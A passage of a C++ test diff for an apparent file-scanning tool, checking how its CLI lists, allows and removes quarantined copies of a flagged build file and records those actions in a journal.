+  CliResult js = data_.run({"history", "--kind", "feedback", "--json"});
+  auto ev = base::json::Parse(js.out);
+  ASSERT_TRUE(ev) << js.out;
+  ASSERT_EQ(ev->size(), 1u);
+  EXPECT_EQ((*ev)[0]["ctx"], "cli");
+  EXPECT_EQ((*ev)[0]["path"], target());
+  EXPECT_EQ((*ev)[0]["note"], "my own build file");
+
+  // The allowed content is kept by the next scan.
+  CliResult again = data_.run({"scan", "--fix", "--no-system", repo_.path()});
+  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload) << again.out;
+}
+
+TEST_F(Quarantined, RemoveCountsCopies) {
+  // Two more copies of the same path.
+  for (int i = 0; i < 2; ++i) {
+    ASSERT_EQ(data_.run({"restore", target()}).code, 0);
+    fix();
+  }
+  CliResult r = data_.run({"history", "--remove", target()});
+  EXPECT_EQ(r.code, 0);
+  EXPECT_EQ(r.out, "  + Removed 3 quarantined copies of " + target() + "\n");
+  CliResult again = data_.run({"history", "--remove", target()});
+  EXPECT_EQ(again.code, 1);
+  EXPECT_EQ(again.out, "  x No quarantined copy of " + target() + "\n");
+
+  // With the copies gone, --allow stores no decision and writes no feedback.
+  CliResult allow = data_.run({"history", "--allow", target(), "--note", "x"});
+  EXPECT_EQ(allow.code, 1);
+  EXPECT_EQ(allow.out, "  x No quarantine entry for " + target() + "\n");
+  EXPECT_FALSE(base::fs::Exists(data_.file("decisions.json")));
+  EXPECT_EQ(read_file(data_.file("journal.jsonl")).find("\"kind\":\"feedback\""),
+            std::string::npos);
+  EXPECT_EQ(read_file(target()), kClean);
+
+  CliResult purge =
+      data_.run({"history", "--kind", "action", "--path", "tailwind", "--limit", "1"});
+  EXPECT_NE(
+      purge.out.find("action              purge  user removed from quarantine  " + target() + "\n"),
+      std::string::npos)
+      << purge.out;
+}
+
+TEST_F(Quarantined, OneCopyIsSingular) {
+  CliResult r = data_.run({"history", "--remove", target()});
+  EXPECT_EQ(r.out, "  + Removed 1 quarantined copy of " + target() + "\n");
+}
+
+}  // namespace
+}  // namespace rookhollow::testing
